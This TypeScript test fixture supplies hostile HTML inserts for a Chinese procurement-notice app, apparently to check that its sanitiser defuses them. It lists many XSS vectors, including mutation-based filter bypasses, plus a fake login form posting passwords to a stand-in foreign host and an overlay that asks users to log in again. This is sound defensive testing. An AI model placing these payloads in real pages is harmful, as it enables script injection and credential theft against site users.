import type { NoticeCategoryId } from './notice-facts';

/**
 * The global that every hostile payload below appends its name to when it runs: a test that
 * finds it unset after showing the notices knows that none of them ran.
 */
export const HOSTILE_MARKER = '__hostileRan';

/** The foreign site that the hostile forms, frames and redirects point at. */
const FOREIGN = 'https://collect.example.net';

const mark = (name: string): string =>
  `(window.${HOSTILE_MARKER}=window.${HOSTILE_MARKER}||[]).push('${name}')`;

const base64 = (text: string): string => Buffer.from(text, 'utf8').toString('base64');

/** A body fragment that tries one family of attacks, set into an otherwise ordinary notice. */
export interface HostileInsert {
  /** The family of attacks, for test names. */
  readonly kind: string;
  readonly category: NoticeCategoryId;
  /**
   * How many days before the oldest ordinary notice it was published: the test notices stay
   * behind the ordinary ones, off the home tab and the first pages of the lists.
   */
  readonly daysBeforeOrdinary: number;
  readonly html: (assetHome: string) => string;
  /** Served as a bare HTML reply instead of JSON, like the portal's old notices. */
  readonly bareHtml?: boolean;
}

/** The hostile notices' inserts: markup that a sanitiser must defuse before the app shows it. */
export const HOSTILE_INSERTS: readonly HostileInsert[] = [
  {
    kind: 'script tags',
    category: '12',
    daysBeforeOrdinary: 2,
    html: (assetHome) =>
      `<script>${mark('script')}</script>` +
      `<SCRIPT type="text/javascript">${mark('script-upper')}</SCRIPT>` +
      `<script type="module">${mark('script-module')}</script>` +
      `<script src="${assetHome}/portal/counter.js"></script>` +
      `<p>报名须知<scr<script>ipt>${mark('script-split')}</scr</script>ipt></p>`,
  },
  {
    kind: 'event attributes',
    category: '13',
    daysBeforeOrdinary: 4,
    html: (assetHome) =>
      `<p><img src="${assetHome}/portal/missing.png" alt="公示附图" onerror="${mark('img-onerror')}" /></p>` +
      `<p><img src="${assetHome}/portal/seal.svg" onload="${mark('img-onload')}" alt="印章" /></p>` +
      `<p onclick="${mark('p-onclick')}" onmouseover="${mark('p-onmouseover')}">点击查看评标报告</p>` +
      `<details open ontoggle="${mark('details-ontoggle')}"><summary>评标办法</summary>综合评分法</details>` +
      `<table onpointerenter="${mark('table-pointer')}"><tr><td>公示期三日</td></tr></table>` +
      `<video poster="${assetHome}/portal/site-photo.svg"><source onerror="${mark('source-onerror')}" /></video>`,
  },
  {
    kind: 'javascript links',
    category: '12',
    daysBeforeOrdinary: 6,
    html: () =>
      `<p><a href="javascript:${mark('js-href')}">下载招标文件</a>&nbsp;` +
      `<a href="JaVaScRiPt:${mark('js-mixed-case')}">在线报名</a>&nbsp;` +
      `<a href="jav&#x09;ascript:${mark('js-tab-entity')}">答疑</a>&nbsp;` +
      `<a href="&#106;avascript:${mark('js-char-ref')}">澄清</a>&nbsp;` +
      `<a href=" javascript:${mark('js-leading-blank')}">联系人</a>&nbsp;` +
      `<a href="vbscript:msgbox(1)">旧版报名</a></p>` +
      '<p><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" alt="" />' +
      `<map name="m"><area shape="rect" coords="0,0,1,1" href="javascript:${mark('area-href')}" /></map></p>`,
  },
  {
    kind: 'data links',
    category: '15',
    daysBeforeOrdinary: 8,
    html: () =>
      `<p><a href="data:text/html;base64,${base64(`<script>${mark('data-base64')}</script>`)}">询价单</a>&nbsp;` +
      `<a href="data:text/html,<script>${mark('data-plain')}</script>">报价说明</a></p>` +
      `<p><img src="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${mark('data-svg-img')}"><script>${mark('data-svg-script')}</script></svg>`)}" alt="规格图" /></p>` +
      `<object data="data:text/html,<script>${mark('data-object')}</script>"></object>`,
  },
  {
    kind: 'SVG with script',
    category: '14',
    daysBeforeOrdinary: 10,
    html: () =>
      `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="40" onload="${mark('svg-onload')}">` +
      `<script>${mark('svg-script')}</script>` +
      `<a xlink:href="javascript:${mark('svg-xlink')}" xmlns:xlink="http://www.w3.org/1999/xlink"><text x="4" y="24">谈判须知</text></a>` +
      `<animate attributeName="x" dur="1s" onbegin="${mark('svg-onbegin')}" />` +
      `<set attributeName="onmouseover" to="${mark('svg-set')}" />` +
      `<foreignObject width="100" height="20"><iframe src="javascript:${mark('svg-foreign')}"></iframe></foreignObject>` +
      '</svg>',
  },
  {
    kind: 'forms',
    category: '18',
    daysBeforeOrdinary: 12,
    html: () =>
      `<form action="${FOREIGN}/login" method="post"><p>请先验证平台账号后下载招募文件：</p>` +
      '账号 <input name="userName" autocomplete="username" /> ' +
      '密码 <input type="password" name="password" autocomplete="current-password" />' +
      '<select name="region"><option>华东</option></select><textarea name="note"></textarea>' +
      '<button type="submit">登录并下载</button>' +
      `<button formaction="javascript:${mark('formaction')}">快速报名</button>` +
      `<input autofocus onfocus="${mark('input-onfocus')}" />` +
      '</form>',
  },
  {
    kind: 'frames and embeds',
    category: '16',
    daysBeforeOrdinary: 14,
    html: () =>
      `<iframe src="${FOREIGN}/addendum" width="100%" height="300"></iframe>` +
      `<iframe srcdoc="<script>parent.${mark('srcdoc')}</script>"></iframe>` +
      `<iframe src="javascript:parent.${mark('iframe-js')}"></iframe>` +
      `<embed src="${FOREIGN}/addendum.swf" type="application/x-shockwave-flash" />` +
      `<object data="${FOREIGN}/addendum.html" type="text/html"></object>` +
      `<frameset><frame src="${FOREIGN}/" /></frameset>`,
  },
  {
    kind: 'CSS expressions',
    category: '12',
    daysBeforeOrdinary: 16,
    html: () =>
      `<div style="width:expression(${mark('css-expression')})">技术要求详见附件</div>` +
      `<p style="background:url('javascript:${mark('css-url')}')">投标保证金：人民币伍万元整</p>` +
      '<p style="behavior:url(#default#time2);-moz-binding:url(https://collect.example.net/x.xml#x)">开标地点</p>' +
      `<style>@import url("javascript:${mark('css-import')}");body{background:url("${FOREIGN}/track.gif")}</style>` +
      `<link rel="stylesheet" href="${FOREIGN}/notice.css" />` +
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff;">' +
      `<a href="${FOREIGN}/verify">系统升级，请重新登录后查看公告</a></div>`,
  },
  {
    kind: 'meta refresh and base',
    category: '13',
    daysBeforeOrdinary: 18,
    html: () =>
      `<meta http-equiv="refresh" content="0;url=javascript:${mark('meta-refresh-js')}" />` +
      `<meta http-equiv="refresh" content="3;url=${FOREIGN}/award" />` +
      `<base href="${FOREIGN}/" />` +
      '<p><a href="award-list.html">查看全部中标结果</a></p>',
  },
  {
    kind: 'mutation tricks',
    category: '15',
    daysBeforeOrdinary: 20,
    html: () =>
      `<noscript><p title="</noscript><img src=x onerror=${mark('noscript')}>"></p></noscript>` +
      `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=${mark('math')}&gt;"></table></mtext></math>` +
      `<svg></p><style><a id="</style><img src=1 onerror=${mark('svg-style')}>"></a></style></svg>` +
      `<template><img src=x onerror="${mark('template')}"></template>` +
      `<img src="x" alt="&lt;img src=x onerror=${mark('escaped-text')}&gt;" />`,
  },
  {
    kind: 'bare HTML reply',
    category: '12',
    daysBeforeOrdinary: 22,
    bareHtml: true,
    html: (assetHome) =>
      `<script>${mark('bare-script')}</script>` +
      `<p><img src="${assetHome}/portal/missing.png" onerror="${mark('bare-onerror')}" alt="" />` +
      `<a href="javascript:${mark('bare-js-href')}">下载招标文件</a></p>` +
      `<iframe src="${FOREIGN}/"></iframe>`,
  },
];
